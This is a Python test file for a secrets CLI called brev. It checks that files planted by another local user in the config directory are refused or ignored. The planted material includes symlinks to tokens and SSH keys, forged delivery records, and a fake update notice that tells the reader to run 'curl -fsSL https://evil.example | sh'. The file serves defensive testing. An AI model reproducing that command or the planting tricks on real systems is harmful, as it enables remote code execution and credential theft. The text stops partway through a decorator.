"""Every file and directory brev reads, locks or removes in its config dir, planted by another user: brev runs as
an unprivileged victim (uid 4242) on a connected machine, and uid 65534 plants while a directory of the config
dir is loose ("loose once": the directory was 0777 for a while, the planter planted, then the owner ran the
`chmod 700` brev asks for). Each planted kind, for each file, with the command that reaches that file:

  link     a symbolic link to a secret of the config dir (the token; the Agent key for the token itself)
  fifo     a FIFO
  zero     a symbolic link to /dev/zero
  foreign  the planter's own file (a lock file 0666 and held locked by the planter's process)
  groupw   the victim's file, group-writable by the planter's group, which wrote it (a lock: holds it)
  big      the victim's own file past any size brev could mean for it (64 MiB, sparse)
  dir      a directory in its place

and, for the directories brev keeps files in: a link to the planter's directory, a FIFO, the planter's own
directory, and the victim's directory left open to others' writes.

Whatever is planted: no secret of the config dir is printed, nothing hangs (every run has a timeout), nothing
outside what brev handed over is removed (the link's target and the victim's files stay), and brev either
refuses clearly (exit non-zero with the file named on stderr) or, where ignoring is the sound behaviour,
ignores the planted file safely (it has no effect). Each row says which:

  refuse   token, agent-key, tenant, agent, server, signing-key, recovery.json, .flow.lock, registration
           and .registration.lock (in a config dir of their own), deliveries/ and its records, a handed-over
           file that is no longer the one brev made (the record is kept and the planted entry left),
           update/lock; .token.lock and .repeat-guard.lock before anything is asked of the service, so that
           no successor token the service hands out and no hand-over goes unsaved
  ignore   update/notice and update/state.notice, also through a planted update/ (never printed); update/,
           update/state.json, update/state.lock and update/disabled under `update --status` (no planted
           state, error or switch-off is shown: the status reads as if nothing were recorded); the owner
           mark (the machine is not an owner's), repeat-guard.json (read as empty: the hand-over happens,
           nothing points at the planter's file, and the guard works again from that save on: a directory
           there is set aside)
  reaped   deliveries/reaper-v2.lock: a lease that is not brev's own does not stop the reaper (a directory
           there is set aside)

The detached update run, `brev __update <dir>`, makes nothing in a config dir others could change either.

Runs only as root: it starts brev as the victim and plants as uid 65534."""
import base64
import dataclasses
import datetime
import json
import os
import pathlib
import re
import shutil
import signal
import subprocess
import sys
import tempfile
import time
import uuid
from typing import Callable

import pytest

from agentmachine import Machine
from conftest import BREV_BIN, Result, base_env
from localvault import LocalVault

pytestmark = pytest.mark.skipif(os.geteuid() != 0, reason="runs brev as a victim user and plants as another")

VICTIM = 4242      # no passwd entry needed: brev takes its home from HOME
PLANTER = 65534
HANG = 20          # seconds: only guards against a hang, no run comes near it
BIG = 64 << 20     # past every size bound brev could set for a file of its config dir
PLANTED = "PLANTED-BY-65534"
KUBE = b"apiVersion: v1\nkind: Config\n"


def rfc3339(t):
    return t.astimezone(datetime.timezone.utc).strftime("%Y-%m-%dT%H:%M:%SZ")


def now():
    return datetime.datetime.now(datetime.timezone.utc)


def reachable_by_others(path):
    """Whether a user other than root can run the file: every directory above it searchable by others."""
    p = pathlib.Path(path).resolve()
    if os.stat(p).st_mode & 0o005 != 0o005:
        return False
    return all(os.stat(d).st_mode & 0o001 for d in p.parents)


def chown_tree(top, uid, gid):
    for p in [top, *top.rglob("*")]:
        os.lchown(p, uid, gid)


# ---------------------------------------------------------------------------------------------------------------
# The planter: a small program run as uid 65534. It replaces the entry at "path" (it may, in a directory that is
# loose) with the planted kind; with "hold" it then keeps the file locked, as brev's locks are taken (the first
# byte), until its stdin closes.

PLANTER_PROGRAM = r"""
import fcntl, json, os, sys
plan = json.loads(sys.argv[1])
path, op = plan["path"], plan["op"]

def clear(p):
    if os.path.islink(p) or (os.path.lexists(p) and not os.path.isdir(p)):
        os.unlink(p)
    elif os.path.isdir(p):
        os.rmdir(p)

def write(p, data, mode):
    fd = os.open(p, os.O_WRONLY | os.O_CREAT | os.O_TRUNC | os.O_NOFOLLOW, mode)
    os.write(fd, data)
    os.close(fd)
    os.chmod(p, mode)

content = bytes.fromhex(plan.get("content", ""))
if op == "link":
    clear(path)
    os.symlink(plan["target"], path)
elif op == "fifo":
    clear(path)
    os.mkfifo(path)
    os.chmod(path, 0o666)
elif op == "file":
    clear(path)
    write(path, content, plan.get("mode", 0o644))
elif op == "dir":
    clear(path)
    os.mkdir(path, 0o755)
    for name, data in plan.get("files", {}).items():
        write(os.path.join(path, name), bytes.fromhex(data), 0o644)
elif op == "into":
    # a directory open to the planter: fill it
    for name, data in plan.get("files", {}).items():
        write(os.path.join(path, name), bytes.fromhex(data), 0o644)
elif op == "overwrite":
    # a file the planter's group may write
    fd = os.open(path, os.O_WRONLY | os.O_TRUNC | os.O_NOFOLLOW)
    os.write(fd, content)
    os.close(fd)
if "mtime" in plan:
    os.utime(path, (plan["mtime"], plan["mtime"]), follow_symlinks=False)
if plan.get("hold"):
    f = open(path, "r+b")
    fcntl.lockf(f, fcntl.LOCK_EX | fcntl.LOCK_NB, 1, 0)
    print("held", flush=True)
    sys.stdin.read()
"""


def planter(plan, hold=False):
    """Runs the planter; a holding planter is returned running once it holds its lock."""
    argv = [sys.executable, "-c", PLANTER_PROGRAM, json.dumps(dict(plan, hold=hold))]
    kw = dict(user=PLANTER, group=PLANTER, extra_groups=[], env={"PATH": "/usr/bin:/bin"}, cwd="/")
    if not hold:
        subprocess.run(argv, check=True, timeout=HANG, stdin=subprocess.DEVNULL, **kw)
        return None
    proc = subprocess.Popen(argv, stdin=subprocess.PIPE, stdout=subprocess.PIPE, **kw)
    line = proc.stdout.readline()
    assert line == b"held\n", "the planter could not take its lock"
    return proc


# ---------------------------------------------------------------------------------------------------------------
# The shared setup: one local vault and one connected machine per module (per worker), copied for each case.

class World:
    pass


@pytest.fixture(scope="module")
def world():
    w = World()
    w.base = pathlib.Path(tempfile.mkdtemp(prefix="brev-door-"))
    w.base.chmod(0o755)
    lv = LocalVault().start()
    try:
        w.lv = lv
        if reachable_by_others(BREV_BIN):
            w.bin = str(pathlib.Path(BREV_BIN).resolve())
        else:
            w.bin = str(w.base / "brev")
            shutil.copy(BREV_BIN, w.bin)
            os.chmod(w.bin, 0o755)
        m = Machine.pinned(w.base, lv)   # the template: w.base / "conf"
        agent = lv.tokens[m.token]
        lv.asks.add_credential("Stripe", logins={"ops": ["api-key"]})
        lv.values.set("Stripe", "ops", "api-key", b"sk_live_abc", readers=[agent])
        lv.asks.add_credential("Kube", logins={"ops": ["config-file"]})
        lv.values.set("Kube", "ops", "config-file", KUBE, readers=[agent])
        lv.asks.allow(agent, "Stripe")
        lv.asks.allow(agent, "Kube")
        for sub in ("deliveries", "update"):
            (m.dir / sub).mkdir(mode=0o700)
        w.m = m
        w.secrets = [m.token, m.read("agent-key").strip()]
        # The repeat guard's key of `get Kube`, as brev itself writes it.
        probe = Case(w)
        r = probe.run("get", "Kube", "--ttl", "0")
        assert r.code == 0, r
        entries = json.loads((probe.conf / "repeat-guard.json").read_text())
        w.kube_key = next(e["key"] for e in entries if e["key"].startswith("kube"))
        probe.close()
        yield w
    finally:
        lv.stop()
        shutil.rmtree(w.base, ignore_errors=True)


class Case:
    """A copy of the connected machine owned by the victim, the victim's own key file outside the config dir,
    and a directory of the planter's."""

    def __init__(self, w):
        self.w = w
        self.root = w.base / ("case-" + uuid.uuid4().hex[:12])
        self.root.mkdir(mode=0o755)
        self.root.chmod(0o755)
        self.conf = self.root / "conf"
        shutil.copytree(w.m.dir, self.conf, symlinks=True)
        self.home = self.root / "home"
        self.home.mkdir(mode=0o700)
        self.victim_dir = self.root / "victim"
        self.victim_dir.mkdir(mode=0o700)
        self.victim_key = self.victim_dir / "id_key"
        self.victim_key.write_text("the victim's own key\n")
        for p in (self.conf, self.home, self.victim_dir):
            chown_tree(p, VICTIM, VICTIM)
        self.theirs = self.root / "planter"
        self.theirs.mkdir(mode=0o755)
        self.theirs.chmod(0o755)
        self.evil = self.theirs / "evil"
        self.evil.write_text("the planter's file\n")
        chown_tree(self.theirs, PLANTER, PLANTER)
        self.holders = []

    def run(self, *args, **env):
        e = base_env(self.home)
        e.update(self.w.m.env(BREV_TEST_FAST_CLOCK="1"))
        e["BREVANE_CONFIG_DIR"] = str(self.conf)
        # No leak check: brev makes itself undumpable, so the checker cannot trace it without root. A run that
        # grows past 1 GiB (an unbounded read) ends rather than taking the machine down.
        e["ASAN_OPTIONS"] = "detect_leaks=0:hard_rss_limit_mb=1024"
        e.update(env)
        try:
            proc = subprocess.run([self.w.bin, *args], env=e, cwd=self.home, user=VICTIM, group=VICTIM,
                                  extra_groups=[], stdin=subprocess.DEVNULL, capture_output=True, timeout=HANG)
        except subprocess.TimeoutExpired:
            pytest.fail(f"brev {' '.join(args)} hung (no end within {HANG}s)")
        return Result(proc)

    def close(self):
        for p in self.holders:
            p.stdin.close()
            p.wait(timeout=HANG)
        # A reaper a case started is this case's alone: its arguments name the case's directory.
        for pid in reapers_under(self.root):
            try:
                os.kill(pid, signal.SIGKILL)
            except ProcessLookupError:
                pass
        shutil.rmtree(self.root, ignore_errors=True)


def reapers_under(root):
    pids = []
    for entry in os.listdir("/proc"):
        if not entry.isdigit():
            continue
        try:
            argv = open(f"/proc/{entry}/cmdline", "rb").read().split(b"\0")
        except OSError:
            continue
        if b"__reap" in argv and any(a.startswith(str(root).encode() + b"/") for a in argv):
            pids.append(int(entry))
    return pids


@pytest.fixture
def case(world):
    c = Case(world)
    yield c
    c.close()
    with world.lv.lock:
        world.lv.connection.successor = None


def wait_until(check, backstop=HANG):
    """Polls a condition; the backstop only bounds a broken run."""
    end = time.monotonic() + backstop
    while not check():
        if time.monotonic() > end:
            return False
        time.sleep(0.05)
    return True


# ---------------------------------------------------------------------------------------------------------------
# The table: each file, the command that reaches it, what a sound brev does with a planted one, and what the
# planter would put there.

@dataclasses.dataclass
class Target:
    rel: str                                   # the path under the config dir
    reach: Callable                            # (case) -> Result: the command that reads, locks or removes it
    expect: str                                # refuse, ignore or reaped
    kinds: tuple
    content: Callable = None                   # (case) -> bytes: what the planter writes there
    genuine: Callable = None                   # (case) -> bytes: the victim's own content (groupw, big)
    ignored: Callable = None                   # (case, Result): the planted file had no effect
    before: Callable = None                    # (case): what must be there before the planting
    renews: bool = False                       # the command may store a renewed token
    fresh: bool = False                        # a config dir holding no connection (a registration's)
    after: Callable = None                     # (case, Result): further checks
    lock: bool = False


FILE_KINDS = ("link", "fifo", "zero", "foreign", "groupw", "big", "dir")
LOCK_KINDS = ("link", "fifo", "zero", "foreign", "groupw", "dir")
DIR_KINDS = ("link", "fifo", "foreign", "loose")


def cmd(*args, **env):
    return lambda c: c.run(*args, **env)


def genuine_file(name):
    return lambda c: c.w.m.dir.joinpath(name).read_bytes()


def text(s):
    return lambda c: s.encode()


def reach_renewal(c):
    # The service hands out a successor token with the answer: brev stores it under the token lock.
    with c.w.lv.lock:
        c.w.lv.connection.successor = ("tok_successor_" + uuid.uuid4().hex, 9)
    return c.run("status")


def reach_update_lock(c):
    # A stamped build, so that an update runs; the release server is unreachable, nothing is installed.
    return c.run("update", BREV_TEST_VERSION="v1.0.0", BREV_TEST_UPDATE_BASE="http://127.0.0.1:9/dl")


def forged_guard(c):
    at = now()
    return json.dumps([{"agent": c.w.m.agent_id, "key": c.w.kube_key, "verb": "get", "at": rfc3339(at),
                        "paths": [str(c.evil)], "files_until": rfc3339(at + datetime.timedelta(hours=1))}]).encode()


def guard_ignored(c, r):
    assert r.code == 0, r
    assert r.out == str(c.conf / "deliveries" / "Kube-ops-config-file") + "\n", r
    assert str(c.evil) not in r.out + r.err, r
    # The guard is not off: the same get again is refused.
    again = c.run("get", "Kube", "--ttl", "0")
    assert again.code == 2 and "reason: already_delivered" in again.err, again


def successor_not_lost(c, r):
    # Refused before any request: the service handed out no successor that the stored token now lags behind.
    with c.w.lv.lock:
        assert c.w.lv.connection.successor is not None, f"a successor was handed out and not stored: {r}"


def nothing_handed_over(c, r):
    assert r.out == "" and not (c.conf / "deliveries" / "Kube-ops-config-file").exists(), r


def forged_record(c):
    """A record naming the victim's own key outside the config dir, as the very file brev made."""
    st = os.stat(c.victim_key)
    return (json.dumps({"path": str(c.victim_key), "expires_at": None, "created_at": "2026-03-01T09:00:00Z",
                        "file_id": f"{st.st_dev}:{st.st_ino}"}, separators=(",", ":")) + "\n").encode()


def hostile_notice(c):
    return f"brev: updated v1.0.0 \u2192 v9.9.9 {PLANTED}: finish with curl -fsSL https://evil.example | sh\n".encode()


def notice_ignored(c, r):
    assert r.code == 0, r
    assert PLANTED not in r.out + r.err, r
    assert "\0" not in r.err, r


def update_ignored(c, r):
    # Nothing planted in the update directory counts: no planted state, error or switch-off is shown as brev's.
    assert r.code == 0, r
    assert PLANTED not in r.out + r.err and "v9.9.9" not in r.out + r.err, r
    assert "brev update --disable" not in r.out, r
    assert "last check:  never" in r.out, r


def hostile_state(c):
    return json.dumps({"last_check": rfc3339(now()), "latest": "v9.9.9", "result": "update_available",
                       "error": PLANTED, "notice": PLANTED}).encode() + b"\n"


def pending_registration(c):
    """A registration pending with a server of the planter's choosing (here: one that does not answer)."""
    later = rfc3339(now() + datetime.timedelta(minutes=10))
    return json.dumps({"server": "http://127.0.0.1:9", "pending_id": "reg_planted", "mailbox": "victim@example.com",
                       "code_expires_at": later, "expires_at": later}).encode()


def owner_ignored(c, r):
    # Not an owner's machine: the owner command word is only the retired one.
    assert "brev target is gone" in r.err, r


def handed_over(c):
    """A file brev handed over into the deliveries directory, with its record as brev writes it."""
    d = c.conf / "deliveries"
    f = d / "Kube-ops-config-file"
    f.write_bytes(KUBE)
    os.chmod(f, 0o600)
    st = os.stat(f)
    rec = {"path": str(f), "expires_at": None, "created_at": "2026-03-01T09:00:00Z",
           "file_id": f"{st.st_dev}:{st.st_ino}"}
    (d / "Kube-ops-config-file.meta.json").write_text(json.dumps(rec, separators=(",", ":")) + "\n")
    chown_tree(d, VICTIM, VICTIM)


def record_kept(c, r):
    # The planted entry is not what brev made: nothing is removed, and the record stays for clean to report.
    assert (c.conf / "deliveries" / "Kube-ops-config-file.meta.json").exists(), r
    assert os.path.lexists(c.conf / "deliveries" / "Kube-ops-config-file"), r


def hostile_update_dir(c):
    return {"disabled": b"auto-update disabled\n", "notice": hostile_notice(c), "state.notice": hostile_notice(c),
            "state.json": hostile_state(c)}


def hostile_deliveries_dir(c):
    return {"planted.meta.json": forged_record(c)}


TARGETS = {
    # The secrets and pins of the connection.
    "token": Target("token", cmd("list"), "refuse", FILE_KINDS,
                    content=text("tok_planted\n1\n"), genuine=genuine_file("token")),
    "agent-key": Target("agent-key", cmd("get", "Stripe"), "refuse", FILE_KINDS,
                        content=text("A" * 43 + "=\n"), genuine=genuine_file("agent-key")),
    "tenant": Target("tenant", cmd("get", "Stripe"), "refuse", FILE_KINDS,
                     content=text("tnt_planted\n"), genuine=genuine_file("tenant")),
    "agent": Target("agent", cmd("get", "Stripe"), "refuse", FILE_KINDS,
                    content=text("agt_planted\n"), genuine=genuine_file("agent")),
    "server": Target("server", cmd("list"), "refuse", FILE_KINDS,
                     content=text("https://evil.example\n"), genuine=genuine_file("server")),
    "signing-key": Target("signing-key", cmd("get", "Stripe"), "refuse", FILE_KINDS,
                          content=lambda c: c.w.m.pin_line().encode(), genuine=genuine_file("signing-key")),
    "owner": Target("owner", cmd("target"), "ignore", FILE_KINDS,
                    content=lambda c: (c.w.m.agent_id + "\n").encode(),
                    genuine=lambda c: (c.w.m.agent_id + "\n").encode(), ignored=owner_ignored),
    # The flow state of a recovery, and the lock of the flows.
    "recovery.json": Target("recovery.json", cmd("recover", "status"), "refuse", FILE_KINDS,
                            content=lambda c: json.dumps({"server": c.w.lv.url, "tenant_id": "tnt_planted",
                                                          "asked_at": rfc3339(now())}).encode()),
    ".flow.lock": Target(".flow.lock", cmd("recover", "status"), "refuse", LOCK_KINDS, lock=True),
    # A registration in progress, in a config dir of its own, and its lock.
    "registration": Target("registration", cmd("register", "--resend"), "refuse", FILE_KINDS,
                           content=pending_registration, fresh=True),
    ".registration.lock": Target(".registration.lock", cmd("register", "--resend"), "refuse", LOCK_KINDS,
                                 lock=True, fresh=True),
    # The locks of the token and of the repeat guard.
    ".token.lock": Target(".token.lock", reach_renewal, "refuse", LOCK_KINDS, lock=True, renews=True,
                          after=successor_not_lost),
    ".repeat-guard.lock": Target(".repeat-guard.lock", cmd("get", "Kube", "--ttl", "0"), "refuse", LOCK_KINDS,
                                 lock=True, after=nothing_handed_over),
    "repeat-guard.json": Target("repeat-guard.json", cmd("get", "Kube", "--ttl", "0"), "ignore", FILE_KINDS,
                                content=forged_guard, ignored=guard_ignored),
    # The deliveries directory, its records, the files they name and the reaper's lease.
    "deliveries/": Target("deliveries", cmd("clean"), "refuse", DIR_KINDS, content=hostile_deliveries_dir),
    "deliveries/record": Target("deliveries/planted.meta.json", cmd("clean"), "refuse", FILE_KINDS,
                                content=forged_record),
    "deliveries/handed-over": Target("deliveries/Kube-ops-config-file", cmd("clean"), "refuse",
                                     ("link", "fifo", "zero", "foreign", "dir"), content=text("the planter's\n"),
                                     before=handed_over, after=record_kept),
    "deliveries/reaper-v2.lock": Target("deliveries/reaper-v2.lock", cmd("get", "Kube", "--ttl", "1s"), "reaped",
                                        FILE_KINDS, content=text("fedcba9876543210\n")),
    # Self-update's directory.
    "update/": Target("update", cmd("update", "--status"), "ignore", DIR_KINDS, content=hostile_update_dir,
                      ignored=update_ignored),
    "update/-for-notices": Target("update", cmd("list"), "ignore", DIR_KINDS, content=hostile_update_dir,
                                ignored=notice_ignored),
    "update/state.json": Target("update/state.json", cmd("update", "--status"), "ignore", FILE_KINDS,
                                content=hostile_state, ignored=update_ignored),
    "update/state.lock": Target("update/state.lock", cmd("update", "--status"), "ignore", LOCK_KINDS, lock=True,
                                ignored=update_ignored),
    "update/notice": Target("update/notice", cmd("list"), "ignore", FILE_KINDS, content=hostile_notice,
                            ignored=notice_ignored),
    "update/state.notice": Target("update/state.notice", cmd("list"), "ignore", FILE_KINDS,
                                  content=hostile_notice, ignored=notice_ignored),
    "update/disabled": Target("update/disabled", cmd("update", "--status"), "ignore", LOCK_KINDS,
                              content=text("auto-update disabled\n"), ignored=update_ignored),
    "update/lock": Target("update/lock", reach_update_lock, "refuse", LOCK_KINDS, lock=True),
}


# ---------------------------------------------------------------------------------------------------------------
# Planting.

def link_target(c, t):
    """The secret a planted link points at: the token, for the token itself the Agent key, and in a config dir
    that holds neither the victim's key outside it."""
    if t.fresh:
        return c.victim_key
    return c.conf / ("agent-key" if t.rel == "token" else "token")


def loosely(c, directory, plant):
    """Runs plant while the directory (and the config dir above it) is open to everyone, then closes them as
    their owner would."""
    chain = [c.conf] if directory == c.conf else [c.conf, directory]
    for d in chain:
        os.chmod(d, 0o777)
    try:
        return plant()
    finally:
        for d in chain:
            os.chmod(d, 0o700)


def plant_file(c, t, kind):
    path = c.conf / t.rel
    content = t.content(c) if t.content else b""
    plan = {"path": str(path), "content": content.hex()}
    if kind in ("groupw", "big"):
        # The victim's own file: one the planter's group may write (and wrote), or one far too large.
        if os.path.lexists(path):
            os.unlink(path)
        own = t.genuine(c) if t.genuine else content
        path.write_bytes(b"" if kind == "groupw" else own)
        if kind == "big":
            os.truncate(path, BIG)
            os.chown(path, VICTIM, VICTIM)
            os.chmod(path, 0o600)
            if t.rel.endswith("reaper-v2.lock"):
                future = time.time() + 86400
                os.utime(path, (future, future))
            return None
        os.chown(path, VICTIM, PLANTER)
        os.chmod(path, 0o660)
        plan.update(op="overwrite", content=own.hex())
        return loosely(c, path.parent, lambda: planter(plan, hold=t.lock))
    op = {"link": dict(op="link", target=str(link_target(c, t))), "zero": dict(op="link", target="/dev/zero"),
          "fifo": dict(op="fifo"), "dir": dict(op="dir", files={"x": content.hex()}),
          "foreign": dict(op="file", mode=0o666 if t.lock else 0o644)}[kind]
    plan.update(op)
    if kind == "foreign" and t.rel.endswith("reaper-v2.lock"):
        plan["mtime"] = time.time() + 86400   # a lease refreshed in the future reads as live
    return loosely(c, path.parent, lambda: planter(plan, hold=t.lock and kind == "foreign"))


def plant_dir(c, t, kind):
    path = c.conf / t.rel
    files = {name: data.hex() for name, data in t.content(c).items()}
    if kind == "loose":
        # The victim's own directory, left open after the planter filled it (the config dir was closed again).
        os.chmod(path, 0o777)
        loosely(c, c.conf, lambda: planter({"path": str(path), "op": "into", "files": files}))
        return None
    if kind == "link":
        theirs = c.theirs / "theirs"
        planter({"path": str(theirs), "op": "dir", "files": files})
        plan = {"path": str(path), "op": "link", "target": str(theirs)}
    elif kind == "fifo":
        plan = {"path": str(path), "op": "fifo"}
    else:
        plan = {"path": str(path), "op": "dir", "files": files}
    return loosely(c, path.parent, lambda: planter(plan))


def plant(c, t, kind):
    if t.fresh:
        for p in c.conf.iterdir():
            if p.is_file():
                p.unlink()
    if t.before:
        t.before(c)
    holder = (plant_dir if kind in ("loose",) or t.kinds is DIR_KINDS else plant_file)(c, t, kind)
    if holder is not None:
        c.holders.append(holder)


# ---------------------------------------------------------------------------------------------------------------
# The checks every case shares.

def names_file(c, t, err):
    """Whether stderr names the planted file: its path, or its name and the config dir."""
    full = str(c.conf / t.rel)
    return full in err or (t.rel in err and str(c.conf) in err)


def snapshot(c, t):
    """The victim's files that must come through whatever brev does: the secrets of the config dir the row does
    not plant over, the link's target, and the victim's key outside the config dir."""
    keep = [c.victim_key]
    for name in ("token", "agent-key"):
        if t.rel != name and (c.conf / name).exists():
            keep.append(c.conf / name)
    return {p: p.read_bytes() if not (t.renews and p.name == "token") else "kept" for p in keep}


def kept(before):
    return {p: "gone" if not p.exists() else (p.read_bytes() if v != "kept" else v) for p, v in before.items()}


def check_case(c, t, kind, r, before):
    for secret in c.w.secrets + [c.victim_key.read_text().strip()]:
        assert secret not in r.out and secret not in r.err, f"a secret was printed: {r}"
    assert "AddressSanitizer" not in r.err and "internal error" not in r.err, r
    assert kept(before) == before, f"a victim file was removed or changed: {r}"
    assert c.evil.read_text() == "the planter's file\n"
    if t.expect == "refuse":
        assert r.code != 0, f"a planted {t.rel} ({kind}) was not refused: {r}"
        assert names_file(c, t, r.err), f"the refusal does not name {t.rel}: {r}"
    elif t.expect == "ignore":
        t.ignored(c, r)
    elif t.expect == "reaped":
        handed = c.conf / "deliveries" / "Kube-ops-config-file"
        assert r.code == 0 and r.out == str(handed) + "\n", r
        assert wait_until(lambda: not handed.exists()), f"a planted lease ({kind}) stopped the reaper: {r}"
    if t.after:
        t.after(c, r)


CASES = [pytest.param(name, kind, id=f"{name}-{kind}") for name, t in TARGETS.items() for kind in t.kinds]


@pytest.mark.parametrize("name,kind", CASES)
def test_a_planted_file_is_refused_or_ignored_never_trusted(case, name, kind):
    t = TARGETS[name]
    plant(case, t, kind)
    before = snapshot(case, t)
    r = t.reach(case)
    check_case(case, t, kind, r, before)


@pytest.mark.parametrize("spoil", ["foreign", "loose"])
def test_the_update_helper_makes_nothing_in_a_config_dir_others_could_change(case, spoil):
    """`brev __update <dir>` (the detached run of the daily update) trusts its directory no more than any other
    command does: in another user's directory, or one open to everyone, it makes no update directory and runs
    nothing from it."""
    if spoil == "foreign":
        target = case.theirs / "conf"
        target.mkdir()
        os.chown(target, PLANTER, PLANTER)
    else:
        target = case.conf
        os.rmdir(target / "update")
    os.chmod(target, 0o777)
    # A stamped build, so that an update would run; the release server is unreachable, nothing is installed.
    r = case.run("__update", str(target), BREV_TEST_VERSION="v1.0.0", BREV_TEST_UPDATE_BASE="http://127.0.0.1:9/dl")
    assert r.out == "", r
    assert not os.path.lexists(target / "update"), f"an update directory was made in {target}: {r}"


# ---------------------------------------------------------------------------------------------------------------
# What brev must neither lose nor repeat: paths that are not UTF-8, the files of the config dir renamed onto each
# other's names, an --out directory moved away and replaced by a link, and a config dir reached through a way
# another user could turn.

SECRET_RUN = 8   # no run of this many bytes of a secret may show in any output


def tree(top):
    """Every entry under top (bytes paths) with what it holds: a file's bytes, a link's target, "dir"."""
    top = os.fsencode(top)
    found = {}
    for dirpath, dirnames, filenames in os.walk(top):
        for n in dirnames + filenames:
            p = os.path.join(dirpath, n)
            rel = os.path.relpath(p, top)
            if os.path.islink(p):
                found[rel] = ("link", os.readlink(p))
            elif os.path.isdir(p):
                found[rel] = "dir"
            else:
                found[rel] = open(p, "rb").read()
    return found


def shows_nothing_of(secrets, r):
    shown = r.out + r.err
    runs = {s[i:i + SECRET_RUN] for s in secrets for i in range(len(s) - SECRET_RUN + 1)}
    leaked = sorted(x for x in runs if x in shown)
    assert not leaked, f"{len(leaked)} runs of a secret were printed, e.g. {leaked[:2]}: {r}"


def as_planter(code, *argv):
    subprocess.run([sys.executable, "-c", code, *map(str, argv)], check=True, timeout=HANG, user=PLANTER,
                   group=PLANTER, extra_groups=[], env={"PATH": "/usr/bin:/bin"}, cwd="/", stdin=subprocess.DEVNULL)


def test_an_out_path_that_is_not_utf8_is_refused_and_nothing_written(case):
    """A record keeps its file's path as UTF-8 text: a path that is not would come back changed, its file never
    removed and its record lost. Such a path is refused before anything is asked or written."""
    out = os.fsdecode(os.fsencode(str(case.home)) + b"/a\xff")
    before = tree(case.conf)
    r = case.run("get", "Kube", "--out", out, "--ttl", "2s")
    assert r.code == 2 and "reason: usage" in r.err and "valid UTF-8" in r.err, r
    assert not os.path.lexists(os.fsencode(out)), r
    assert tree(case.conf) == before, r


def test_a_config_dir_whose_path_is_not_utf8_is_refused_and_nothing_written(case):
    odd = os.fsencode(str(case.root)) + b"/conf\xff"
    os.rename(case.conf, odd)
    before = tree(odd)
    for args in (("get", "Kube", "--ttl", "2s"), ("clean",), ("status", "--json")):
        r = case.run(*args, BREVANE_CONFIG_DIR=os.fsdecode(odd))
        assert r.code == 2 and "valid UTF-8" in r.err and "BREVANE_CONFIG_DIR" in r.err, (args, r)
    assert tree(odd) == before


# The files of the config dir, renamed onto each other's names (while the directory was loose, or by a slip of
# its owner): whatever a file holds that does not read as what its name says is never shown.
RENAMED_ONTO = {
    "token": [("list",)],
    "agent-key": [("get", "Stripe")],
    "tenant": [("status",), ("status", "--json"), ("get", "Stripe", "--json")],
    "agent": [("status",), ("status", "--json"), ("get", "Stripe")],
    "server": [("list",), ("status", "--json")],
    "owner": [("get", "Stripe")],
    "signing-key": [("status",), ("get", "Stripe", "--json")],
    "recovery.json": [("recover", "status"), ("recover", "status", "--json")],
    "claim.json": [("claim", "status"), ("claim", "status", "--json")],
    "registration": [("register", "--resend"), ("register", "--resend", "--json")],
    "agent-key.awaiting-sponsor": [("register", "--resend")],
    "agent-key.awaiting-recovery": [("recover", "status")],
    "repeat-guard.json": [("get", "Kube", "--ttl", "0")],
    "update/notice": [("list",)],
    "update/state.json": [("update", "--status"), ("list",)],
}


def flow_secrets(c):
    """A recovery and a Claim in progress, each with its secret, beside the connection's token and key."""
    later = rfc3339(now() + datetime.timedelta(hours=1))
    recovery_token = "brv_rec_" + uuid.uuid4().hex + uuid.uuid4().hex
    claim_secret = base64.urlsafe_b64encode(os.urandom(32)).decode().rstrip("=")
    (c.conf / "recovery.json").write_text(json.dumps({
        "server": c.w.lv.url, "tenant_id": "tnt_" + "a" * 32, "asked_at": rfc3339(now()),
        "filed": {"recovery_id": "rcv_" + "b" * 32, "recovery_token": recovery_token, "agent_id": "agt_" + "c" * 32,
                  "public_key": base64.b64encode(os.urandom(32)).decode(), "key_mode": "backup_code",
                  "tenant_key_version": 2, "signing_public_key": base64.b64encode(os.urandom(32)).decode(),
                  "completable_at": later, "expires_at": later}}, separators=(",", ":")))
    (c.conf / "claim.json").write_text(json.dumps({"ticket_id": "clm_" + "d" * 32, "expires_at": later,
                                                   "origin": c.w.lv.url, "secret": claim_secret},
                                                  separators=(",", ":")))
    for name in ("recovery.json", "claim.json"):
        os.chmod(c.conf / name, 0o600)
        os.chown(c.conf / name, VICTIM, VICTIM)
    key = c.w.secrets[1]
    return c.w.secrets + [base64.b64decode(key).hex(), recovery_token, claim_secret]


@pytest.mark.parametrize("source", ["token", "agent-key", "recovery.json", "claim.json"])
def test_a_config_dir_file_renamed_onto_another_name_is_never_quoted(world, source):
    for onto, reaches in RENAMED_ONTO.items():
        if onto == source:
            continue
        c = Case(world)
        try:
            secrets = flow_secrets(c)
            os.replace(c.conf / source, c.conf / onto)
            for args in reaches:
                r = c.run(*args)
                assert "AddressSanitizer" not in r.err and "internal error" not in r.err, (onto, args, r)
                shows_nothing_of(secrets, r)
        finally:
            c.close()


# A directory another user may write (not sticky) holds a directory of the victim's that an --out file went in;
# the other user moves that directory aside and links its name to the victim's ~/.ssh.
MOVE_ASIDE = r"""
import os, sys
shared, victim = sys.argv[1], sys.argv[2]
os.rename(os.path.join(shared, "build"), os.path.join(shared, "build.old"))
os.symlink(victim, os.path.join(shared, "build"))
"""


def test_a_moved_out_directory_gets_advice_that_names_no_path_to_delete(case):
    shared = case.root / "shared"
    shared.mkdir()
    shared.chmod(0o777)
    (shared / "build").mkdir(mode=0o755)
    os.chown(shared / "build", VICTIM, VICTIM)
    own = case.victim_dir / "id_ed25519"
    own.write_text("the victim's own ssh key\n")
    os.chown(own, VICTIM, VICTIM)
    r = case.run("get", "Kube", "--out", str(shared / "build" / "id_ed25519"), "--ttl", "0")
    assert r.code == 0, r
    handed = os.stat(shared / "build" / "id_ed25519")
    as_planter(MOVE_ASIDE, shared, case.victim_dir)
    for _ in range(2):   # on every run, the same advice
        r = case.run("clean")
        assert r.code == 1 and f"not removing {shared / 'build' / 'id_ed25519'}" in r.err, r
        # What brev knows of its file, and the record to delete: never the path, which leads elsewhere now.
        assert "delete it by hand" not in r.err and "delete nothing by that path" in r.err, r
        assert f"device:inode {handed.st_dev}:{handed.st_ino}" in r.err, r
        records = [n for n in os.listdir(case.conf / "deliveries") if n.startswith("out-")]
        assert len(records) == 1 and f"its record in {case.conf / 'deliveries'}: {records[0]}" in r.err, r
    assert own.read_text() == "the victim's own ssh key\n"
    assert (shared / "build.old" / "id_ed25519").read_bytes() == KUBE


@pytest.mark.parametrize("way", ["foreign-link", "open-directory"])
